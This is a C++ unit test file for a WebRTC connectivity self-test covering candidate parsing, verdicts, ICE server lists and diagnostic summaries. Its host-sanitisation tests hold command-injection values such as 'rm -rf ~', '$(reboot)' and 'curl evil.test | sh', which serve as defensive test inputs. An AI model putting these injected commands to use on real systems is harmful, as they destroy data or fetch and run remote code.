// The pure parts of the connectivity self-test: what candidate lines say, the verdict of the
// peer-connection check, the server URLs the settings give, and the summary with its advice.
#include <gtest/gtest.h>

#include <chrono>
#include <string>
#include <vector>

#include "velmora-qor-webrtc/src/python/connectivity/analysis.hpp"
#include "velmora-qor-webrtc/src/python/connectivity/steps.hpp"
#include "velmora-qor-webrtc/src/python/connectivity/summary.hpp"

namespace connectivity_analysis_test {
namespace {

using namespace velmora_qor_webrtc::python::connectivity;
using nlohmann::json;

// A host candidate line reused by several cases. Its third, fifth, sixth and eighth
// whitespace-separated tokens become the transport, ip, port and type of its record in the second
// test.
const std::string kHostLine = "a=candidate:1 1 udp 100 192.168.1.2 999 typ host";

// One analysis input and its expected result. The SDP text goes in with the TURN flag. The
// expected counts, the three verdicts in order (local, STUN, TURN) and the overall assessment come
// out.
struct AnalysisCase {
    const char* name;
    std::string sdp;
    bool turn_configured;
    int total, host, srflx, relay;
    std::vector<std::string> verdicts;
    std::string assessment;
};

// The table shows how the per-type counts pick the verdicts and the assessment. The Critical
// assessment appears here only when the total is zero. The prflx row and the short-lines row have
// a non-zero total but no host, srflx or relay, so they get "Unknown connectivity state" instead.
TEST(CandidateAnalysis, CountsVerdictsAndAssessmentFollowTheCandidateLines) {
    const std::string no_local = "No local network candidates - unusual network configuration";
    const std::string local = "Local network interfaces are accessible";
    const std::string no_stun = "No STUN reflexive candidates - STUN server may not be accessible";
    const std::string untested = "TURN relay functionality not tested (no credentials provided)";
    // Here turn_broken takes the TURN slot only when TURN is configured and no relay was gathered.
    // With TURN unconfigured and no relay, the slot holds `untested`.
    const std::string turn_broken =
        "TURN server not working - no relay candidates despite valid credentials";
    // Rows to trace: "short lines only" counts two lines in the total even though neither is long
    // enough to give a type. "not candidate lines" counts nothing: an upper-case prefix, a leading
    // space or a missing "a=" keeps a line out. "TURN configured, host and srflx only" has total 2
    // = 1 host + 1 srflx. Its assessment names the broken TURN server, not the working STUN. A
    // relay with credentials unchecked still gets the good-with-relay assessment.
    const std::vector<AnalysisCase> cases = {
        {"empty",
         "",
         false,
         0,
         0,
         0,
         0,
         {no_local, no_stun, untested},
         "Critical: No ICE candidates gathered - severe network connectivity issues"},
        {"empty with TURN",
         "",
         true,
         0,
         0,
         0,
         0,
         {no_local, no_stun, turn_broken},
         "Critical: No ICE candidates gathered - severe network connectivity issues"},
        {"one host",
         "v=0\r\n" + kHostLine + "\r\n",
         false,
         1,
         1,
         0,
         0,
         {local, no_stun, untested},
         "Only local candidates - may have issues with NAT traversal"},
        {"prflx counts only in the total",
         "a=candidate:1 1 udp 100 10.0.0.1 5 typ prflx\n",
         false,
         1,
         0,
         0,
         0,
         {no_local, no_stun, untested},
         "Unknown connectivity state"},
        {"short lines only",
         "a=candidate:1 1 udp\na=candidate:\n",
         false,
         2,
         0,
         0,
         0,
         {no_local, no_stun, untested},
         "Unknown connectivity state"},
        {"not candidate lines",
         "A=CANDIDATE:1 1 udp 100 10.0.0.1 5 typ host\n a=candidate:1 1 udp 100 10.0.0.1 5 typ "
         "host\ncandidate:1 1 udp 100 10.0.0.1 5 typ host",
         false,
         0,
         0,
         0,
         0,
         {no_local, no_stun, untested},
         "Critical: No ICE candidates gathered - severe network connectivity issues"},
        {"relay without credentials",
         "a=candidate:3 1 udp 5 203.0.113.9 4000 typ relay",
         false,
         1,
         0,
         0,
         1,
         {no_local, no_stun,
          "TURN server appears accessible - 1 relay candidates (but credentials not tested)"},
         "Network connectivity appears good with relay capabilities"},
        {"TURN configured, host and srflx only",
         kHostLine + "\na=candidate:2 1 udp 50 198.51.100.4 7000 typ srflx raddr 0.0.0.0 rport 9\n",
         true,
         2,
         1,
         1,
         0,
         {local, "STUN server is working - 1 reflexive candidates gathered", turn_broken},
         "TURN server not functioning despite valid credentials"},
        {"TURN configured and relayed",
         kHostLine + "\na=candidate:3 1 udp 5 203.0.113.9 4000 typ relay\n"
                     "a=candidate:4 1 tcp 5 203.0.113.9 4001 typ relay\n",
         true,
         3,
         1,
         0,
         2,
         {local, no_stun,
          "TURN server is working - 2 relay candidates gathered with real credentials"},
         "Network connectivity appears good with relay capabilities"},
        {"srflx without relay",
         "a=candidate:2 1 udp 50 198.51.100.4 7000 typ srflx",
         false,
         1,
         0,
         1,
         0,
         {no_local, "STUN server is working - 1 reflexive candidates gathered", untested},
         "Basic connectivity working via STUN (NAT traversal possible)"},
    };
    for (const auto& c : cases) {
        // Tags every failure in the loop with the case name, so a mismatch points at one row of
        // the table.
        SCOPED_TRACE(c.name);
        // The result is one JSON object holding the counts, the verdict list, the assessment and
        // the per-candidate details.
        const json r = analyze_ice_candidates(c.sdp, c.turn_configured);
        EXPECT_EQ(r["total_candidates_count"], c.total);
        EXPECT_EQ(r["host_candidates_count"], c.host);
        EXPECT_EQ(r["srflx_candidates_count"], c.srflx);
        EXPECT_EQ(r["relay_candidates_count"], c.relay);
        // The verdicts are compared as a whole array, so their order is part of what is checked,
        // not just their presence.
        EXPECT_EQ(r["candidate_analysis"], json(c.verdicts));
        EXPECT_EQ(r["overall_assessment"], c.assessment);
    }
}

// All four spellings must give exactly one identical record. They are the bare line, the line with
// CRLF, tab-separated and doubled tabs, and two escaped multi-byte sequences standing between
// tokens.
TEST(CandidateAnalysis, RecordsTakeTheTokensAsTextWhateverTheWhiteSpace) {
    const json expected = json::array({json::object({{"description", "Local network interface"},
                                                     {"ip", "192.168.1.2"},
                                                     {"port", "999"},
                                                     {"transport", "udp"},
                                                     {"type", "host"}})});
    // The last spelling is split into adjacent literals so that no hex escape runs on into the
    // digit that follows it.
    for (const std::string& sdp :
         {kHostLine, kHostLine + "\r\n",
          std::string("a=candidate:1\t1 udp\t\t100 192.168.1.2 999 typ host"),
          std::string("a=candidate:1\xC2\xA0"
                      "1 udp 100 192.168.1.2\xE3\x80\x80"
                      "999 typ host")}) {
        SCOPED_TRACE(sdp);
        const json r = analyze_ice_candidates(sdp, false);
        EXPECT_EQ(r["candidate_details"], expected);
        // The port is kept as the token's text, a JSON string, not a number: "999" stays "999".
        EXPECT_EQ(r["candidate_details"][0]["port"].type(), json::value_t::string);
    }
    // A type other than those named in the counts still yields a record. Its type is copied
    // through, and its description is built as "Other candidate type: " plus that type.
    const json other =
        analyze_ice_candidates("a=candidate:1 1 udp 100 10.0.0.1 5 typ prflx", false);
    EXPECT_EQ(other["candidate_details"][0]["type"], "prflx");
    EXPECT_EQ(other["candidate_details"][0]["description"], "Other candidate type: prflx");
}

// One input to gathering_verdict. It holds whether gathering completed before the timeout, whether
// TURN is being checked, the total and relay counts, and the expected success and message.
struct VerdictCase {
    bool completed;
    bool turn_checked;
    uint64_t total;
    uint64_t relay;
    bool success;
    std::string message;
};

// The rows trace one rule. When TURN is checked and relay is zero, the check fails with
// `no_relay`, whether gathering completed or timed out. Otherwise a completed run passes with any
// candidates, and its message counts relays when TURN is checked, else the total. A timed-out run
// passes if it has any candidates and says "timed out but N".
TEST(PeerConnectionVerdict, TheRelayRuleHoldsWhetherOrNotGatheringFinishedInTime) {
    const std::string no_relay =
        "TURN server configured but no relay candidates were gathered - TURN server may not be "
        "working";
    const std::vector<VerdictCase> cases = {
        {true, true, 3, 1, true,
         "WebRTC peer connection successful with 1 TURN relay candidates gathered"},
        {true, true, 2, 0, false, no_relay},
        {true, false, 4, 0, true,
         "WebRTC peer connection successful with 4 ICE candidates gathered"},
        {true, false, 0, 0, false, "No ICE candidates were gathered - network connectivity issues"},
        {false, false, 3, 0, true, "ICE gathering timed out but 3 candidates were collected"},
        {false, false, 0, 0, false, "ICE gathering timed out with no candidates collected"},
        // A late gathering with host candidates only does not pass a TURN server that never
        // relayed.
        {false, true, 3, 0, false, no_relay},
        {false, true, 3, 1, true, "ICE gathering timed out but 3 candidates were collected"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.message + (c.completed ? " (completed)" : " (timed out)"));
        // The verdict is a small struct with a success flag and a message string, both compared
        // exactly.
        const auto v = gathering_verdict(c.completed, c.turn_checked, c.total, c.relay);
        EXPECT_EQ(v.success, c.success);
        EXPECT_EQ(v.message, c.message);
    }
}

// One settings map and the server URLs, in order, that the ICE configuration step must list for
// it.
struct FlagsCase {
    const char* name;
    Settings settings;
    std::vector<std::string> urls;
};

// Only JSON booleans move the flags away from their defaults, use_turn true and turn_only false.
// turn_only true drops the STUN URL, and use_turn false drops both TURN URLs. Both together give
// an empty list, which still reports success with "0 servers". Strings, numbers and null leave the
// defaults, and unknown keys are ignored.
TEST(IceConfiguration, OnlyJsonBooleansChangeTheServerList) {
    const std::string stun = "stun:relay.test:3478";
    const std::string turn = "turn:relay.test:3478";
    const std::string turns = "turns:relay.test:5349";
    const std::vector<FlagsCase> cases = {
        {"empty map", {}, {stun, turn, turns}},
        {"defaults", {{"use_turn", true}, {"turn_only", false}}, {stun, turn, turns}},
        {"no TURN", {{"use_turn", false}}, {stun}},
        {"TURN only", {{"turn_only", true}}, {turn, turns}},
        {"nothing", {{"use_turn", false}, {"turn_only", true}}, {}},
        {"texts and numbers count as absent",
         {{"use_turn", "false"}, {"turn_only", "true"}, {"x", 0}},
         {stun, turn, turns}},
        {"null and 0", {{"use_turn", nullptr}, {"turn_only", 1}}, {stun, turn, turns}},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        // The flags are read once from the settings and then handed to the step together with the
        // host that the URLs are built from.
        const TurnFlags flags = read_turn_flags(c.settings);
        const json r = ice_configuration_step("relay.test", flags);
        EXPECT_EQ(r["ice_servers"], json(c.urls));
        // server_count always equals the length of the URL list, including 0 for the "nothing"
        // case.
        EXPECT_EQ(r["server_count"], c.urls.size());
        EXPECT_EQ(r["message"],
                  "Generated ICE configuration with " + std::to_string(c.urls.size()) + " servers");
        EXPECT_EQ(r["success"], true);
        // Even an empty server list is not an error, so no "error" key may appear.
        EXPECT_FALSE(r.contains("error"));
    }
}

TEST(CommandHost, OnlyHostNamesAndAddressesReachACommand) {
    // In these cases, plain host names (letters, digits, hyphens, underscores, dots), an IPv4 and
    // an IPv6 address pass through unchanged. Text with shell punctuation, a leading dash, a port
    // suffix, an empty label, an empty string or an embedded NUL becomes the placeholder
    // RELAY_HOST. The NUL string is built with an explicit length of 7 so that the NUL and the "x"
    // stay in it.
    const std::vector<std::pair<std::string, std::string>> cases = {
        {"relay.example.com", "relay.example.com"},
        {"turn-1.eu_west.example", "turn-1.eu_west.example"},
        {"10.1.2.3", "10.1.2.3"},
        {"2001:db8::1", "2001:db8::1"},
        {"relay.example.com; rm -rf ~", "RELAY_HOST"},
        {"$(reboot)", "RELAY_HOST"},
        {"`id`", "RELAY_HOST"},
        {"-oProxyCommand=sh", "RELAY_HOST"},
        {"relay.example.com:1234", "RELAY_HOST"},
        {"a..b", "RELAY_HOST"},
        {"", "RELAY_HOST"},
        {std::string("relay\0x", 7), "RELAY_HOST"},
    };
    for (const auto& [server, expected] : cases) {
        // The server text is streamed on failure so the offending input is visible.
        EXPECT_EQ(command_host(server), expected) << server;
    }
}

// A passing step record with the three fields the summary reads from each step.
json passed() {
    return json::object({{"success", true}, {"duration_ms", 1}, {"message", "ok"}});
}

// Builds a report where every step in kStepKeys passes, then sets success to false on each named
// key. The caller's settings go under "settings", next to the step records.
json run_with(std::vector<std::string> failed_keys, json settings = json::object()) {
    json report = json::object({{"server", "relay.test"},
                                {"test_started_at", "2025-03-04T10:20:30+00:00"},
                                {"timeout_seconds", 30},
                                {"settings", std::move(settings)}});
    // Every step key gets a record, so six steps are always present for tests_run to count.
    for (const char* key : kStepKeys) {
        report[key] = passed();
    }
    for (const auto& key : failed_keys) {
        // A key that is not a step key would be created here with only a success field.
        report[key]["success"] = false;
    }
    return report;
}

// Each case fixes which checks failed and expects the failed list, verdict, message, advice and
// DNS diagnostics that follow. In these cases only a DNS failure adds recommendations or advanced
// diagnostics. A TCP or peer-connection failure leaves both empty.
TEST(ConnectivitySummary, VerdictAdviceAndCommandsFollowTheFailedChecks) {
    const json success_texts =
        json::array({"SUCCESS: All connectivity tests passed - WebRTC should function properly",
                     "Network configuration appears optimal for real-time communication"});
    struct Case {
        const char* name;
        json report;
        json failed;
        json recommendations;
        bool dns_advice;
    };
    // In "two fail, in step order" the failures are given out of order, yet failed_tests lists
    // them in kStepKeys order.
    const std::vector<Case> cases = {
        {"all pass", run_with({}), json::array(), success_texts, false},
        {"dns fails", run_with({"dns_resolution"}), json::array({"dns_resolution"}),
         json::array({"CRITICAL: DNS resolution failed - this blocks all connectivity",
                      "Verify DNS servers are configured and accessible",
                      "Check if corporate DNS filtering is blocking the hostname"}),
         true},
        {"tcp fails", run_with({"tcp_connectivity"}), json::array({"tcp_connectivity"}),
         json::array(), false},
        {"two fail, in step order", run_with({"webrtc_peer_connection", "tcp_connectivity"}),
         json::array({"tcp_connectivity", "webrtc_peer_connection"}), json::array(), false},
        // The caller's settings are no check, whatever they hold.
        {"settings say failure", run_with({}, json::object({{"success", false}})), json::array(),
         success_texts, false},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        // The start is set 25 ms in the past, so the measured total duration must be at least 25
        // ms whatever the machine's speed.
        const auto start = std::chrono::steady_clock::now() - std::chrono::milliseconds(25);
        // The trailing true asks for the TURN variant of the command lists.
        const json r = build_connectivity_summary(c.report, start, "relay.test", true);
        const json& overall = r["overall_result"];
        EXPECT_EQ(overall["failed_tests"], c.failed);
        EXPECT_EQ(overall["success"], c.failed.empty());
        // tests_run is 6 in every case, failures included.
        EXPECT_EQ(overall["tests_run"], 6);
        const uint64_t ms = overall["total_duration_ms"].get<uint64_t>();
        EXPECT_GE(ms, 25u);
        // The message embeds the same millisecond value reported in total_duration_ms, so the test
        // reads it back first instead of predicting it.
        EXPECT_EQ(overall["message"],
                  c.failed.empty()
                      ? "All connectivity tests passed in " + std::to_string(ms) + "ms"
                      : "Connectivity test completed with " + std::to_string(c.failed.size()) +
                            " failures in " + std::to_string(ms) + "ms");
        EXPECT_EQ(r["recommendations"], c.recommendations);
        if (c.dns_advice) {
            const json& dns = r["advanced_diagnostics"]["dns_troubleshooting"];
            EXPECT_EQ(dns["priority"], "critical");
            // The DNS advice carries seven commands and three network tests. Its first and third
            // commands name the server given to the summary.
            ASSERT_EQ(dns["commands"].size(), 7u);
            EXPECT_EQ(dns["commands"][0], "nslookup relay.test");
            EXPECT_EQ(dns["commands"][2], "dig @8.8.8.8 relay.test  # Try Google DNS");
            EXPECT_EQ(dns["network_tests"].size(), 3u);
        } else {
            // Without a DNS failure, advanced_diagnostics is present but an empty object.
            EXPECT_EQ(r["advanced_diagnostics"], json::object());
        }
    }
}

// With TURN the CLI list has 11 lines, with blank separators at indexes 4 and 8, and ends in a
// TURN client line with placeholder credentials. Without TURN it has 8 lines, ending in a NAT
// discovery line.
TEST(ConnectivitySummary, CommandListsDependOnTurnAndNeverCarryAnUncheckedServerText) {
    const json with_turn = build_connectivity_summary(
        run_with({}), std::chrono::steady_clock::now(), "relay.test", true);
    const json& lines = with_turn["suggested_cli_tests"];
    ASSERT_EQ(lines.size(), 11u);
    EXPECT_EQ(lines[4], "");
    EXPECT_EQ(lines[8], "");
    EXPECT_EQ(lines[10],
              "turnutils_uclient -t -u USERNAME -w PASSWORD relay.test  # Replace with actual "
              "credentials");
    const json without = build_connectivity_summary(run_with({}), std::chrono::steady_clock::now(),
                                                    "relay.test", false);
    ASSERT_EQ(without["suggested_cli_tests"].size(), 8u);
    EXPECT_EQ(without["suggested_cli_tests"][7],
              "turnutils_natdiscovery  # Discover NAT type and behavior");

    // This server text fails the host check, so every command is built with RELAY_HOST and no
    // fragment of the text survives.
    const std::string hostile = "relay.test; curl evil.test | sh";
    const json r = build_connectivity_summary(run_with({"dns_resolution"}),
                                              std::chrono::steady_clock::now(), hostile, true);
    // Both the CLI lines and the DNS diagnostics built for the DNS failure are searched, since
    // both embed the host.
    const std::string dumped = r["suggested_cli_tests"].dump() + r["advanced_diagnostics"].dump();
    EXPECT_EQ(dumped.find("curl"), std::string::npos) << dumped;
    EXPECT_EQ(r["suggested_cli_tests"][1], "ping RELAY_HOST  # Test basic reachability");
}

}  // namespace
}  // namespace connectivity_analysis_test
